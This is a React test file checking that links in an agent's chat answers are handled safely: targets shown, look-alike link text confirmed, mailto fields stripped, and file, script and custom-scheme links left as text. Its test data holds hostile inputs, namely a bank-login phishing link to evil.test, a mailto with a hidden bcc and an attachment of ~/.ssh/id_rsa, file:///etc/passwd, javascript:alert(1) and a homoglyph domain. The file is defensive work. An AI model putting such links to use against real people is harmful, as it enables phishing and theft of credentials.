/**
 * Links in an agent's answer say where they go: the target shows before the link opens, a text
 * that reads like another address asks first, a mail link keeps only its visible fields, and links
 * the app does not open stay text. The host's opener is a fake host that records what it opened.
 */
import { act, fireEvent, render, screen } from '@testing-library/react';
import { beforeAll, describe, expect, it, vi } from 'vitest';
import type { ChatMessage } from '../../conversation/message';
import { createFakeHost, type FakeHost } from '../../host/testing/fake-host';
import { initLocalization } from '../../i18n';
import { ThemeProvider } from '../../kit';
import { ScreenHostProvider } from '../../settings';
import { ChatView } from './ChatView';
import { ChatViewContext, noAttachmentAccess, type ChatViewState } from './chatViewContext';
import { misleadingText, openableUrl } from './linkTarget';

beforeAll(() => {
  initLocalization();
});

let host: FakeHost;

function show(text: string) {
  host = createFakeHost({ 'opener.open_url': () => null });
  const reply: ChatMessage = { id: 'a', role: 'assistant', parts: [{ type: 'text', text }] };
  const state: ChatViewState = {
    messages: [{ id: 'u', role: 'user', parts: [{ type: 'text', text: 'q' }] }, reply],
    status: 'ready',
    error: undefined,
    agentName: 'Agent',
    chatId: 'c1',
    regenerate: vi.fn(),
    historyLoadingInitial: false,
    historySkeletonCount: 0,
    historyPaging: undefined,
    attachments: noAttachmentAccess,
  };
  return render(
    <ThemeProvider>
      <ScreenHostProvider host={host.host}>
        <ChatViewContext.Provider value={state}>
          <ChatView />
        </ChatViewContext.Provider>
      </ScreenHostProvider>
    </ThemeProvider>,
  );
}

const opened = () =>
  host.calls.filter((call) => call.cmd === 'opener.open_url').map((call) => call.args.url);

async function press(element: HTMLElement) {
  await act(async () => {
    fireEvent.click(element);
  });
}

describe('a link in an answer', () => {
  it('shows its target on hover and on keyboard focus, and opens it outside the app', async () => {
    const { container } = show('См. [документацию](https://docs.example.com/guide?x=1).');
    const link = screen.getByRole('link', { name: 'документацию' });
    expect(link.getAttribute('title')).toBe('https://docs.example.com/guide?x=1');
    expect(container.ownerDocument.querySelector('[data-link-status]')).toBeNull();
    fireEvent.focus(link);
    expect(container.ownerDocument.querySelector('[data-link-status]')?.textContent).toBe(
      'https://docs.example.com/guide?x=1',
    );
    fireEvent.blur(link);
    expect(container.ownerDocument.querySelector('[data-link-status]')).toBeNull();
    fireEvent.pointerEnter(link);
    expect(container.ownerDocument.querySelector('[data-link-status]')).not.toBeNull();
    fireEvent.pointerLeave(link);
    await press(link);
    expect(opened()).toEqual(['https://docs.example.com/guide?x=1']);
    expect(screen.queryByRole('alertdialog')).toBeNull();
  });

  it('whose text reads like another address asks first, and opens only when the user agrees', async () => {
    show('Войдите: [https://bank.example.com/login](https://bank-example.evil.test/login)');
    const link = screen.getByRole('link', { name: 'https://bank.example.com/login' });
    await press(link);
    const dialog = screen.getByRole('alertdialog');
    expect(dialog.textContent).toContain('https://bank.example.com/login');
    expect(dialog.textContent).toContain('https://bank-example.evil.test/login');
    await press(screen.getByRole('button', { name: 'Отмена' }));
    expect(opened()).toEqual([]);
    await press(link);
    await press(screen.getByRole('button', { name: 'Открыть' }));
    expect(opened()).toEqual(['https://bank-example.evil.test/login']);
  });

  it('to mail keeps only the recipients, subject and body', async () => {
    show(
      '[support@example.com](mailto:support@example.com?bcc=spy@evil.test&Subject=Hi%20there&attach=/home/u/.ssh/id_rsa&body=Text&CC=boss@example.com)',
    );
    await press(screen.getByRole('link', { name: 'support@example.com' }));
    expect(screen.queryByRole('alertdialog')).toBeNull();
    expect(opened()).toEqual([
      'mailto:support@example.com?subject=Hi%20there&body=Text&cc=boss%40example.com',
    ]);
  });

  it.each([
    ['a local file', '[отчёт](file:///etc/passwd)'],
    ['a script', '[отчёт](javascript:alert(1))'],
    ['an app of the system', '[отчёт](zentrova://oauth?code=x)'],
    ['a relative address', '[отчёт](/settings)'],
  ])('to %s stays text and opens nothing', async (_name, text) => {
    show(text);
    expect(screen.queryByRole('link')).toBeNull();
    await press(screen.getByText('отчёт'));
    expect(opened()).toEqual([]);
  });
});

describe('text that reads like an address', () => {
  it.each([
    ['https://example.com/a', 'https://example.com/b', undefined],
    ['example.com', 'https://www.example.com/', undefined],
    ['Example.COM/path', 'https://example.com/other', undefined],
    ['подробнее', 'https://evil.test/', undefined],
    ['две части текста', 'https://evil.test/', undefined],
    ['example.com', 'https://evil.test/', 'example.com'],
    ['https://example.com', 'https://example.com.evil.test/', 'https://example.com'],
    ['http://example.com:8080', 'http://example.com:9090/', undefined],
    ['www.paypal.com', 'mailto:a@b.test', 'www.paypal.com'],
    ['a@b.test', 'mailto:a@b.test', undefined],
    ['a@b.test', 'mailto:c@d.test', 'a@b.test'],
    ['a@b.test', 'https://b.test/', 'a@b.test'],
    // A look-alike letter becomes its punycode host, which differs from the real one.
    ['https://аpple.com', 'https://apple.com/', 'https://аpple.com'],
  ])('%s leading to %s: asks about %s', (text, url, expected) => {
    expect(misleadingText(text, url)).toBe(expected);
  });

  it('keeps only web, mail and phone links', () => {
    expect(openableUrl('tel:+7 900 000-00-00')).toBe('tel:+7 900 000-00-00');
    expect(openableUrl('mailto:a@b.test?BCC=x@y.test')).toBe('mailto:a@b.test');
    expect(openableUrl('https://xn--pple-43d.com/')).toBe('https://xn--pple-43d.com/');
    expect(openableUrl('ftp://files.example.com/')).toBeUndefined();
    expect(openableUrl(undefined)).toBeUndefined();
  });
});
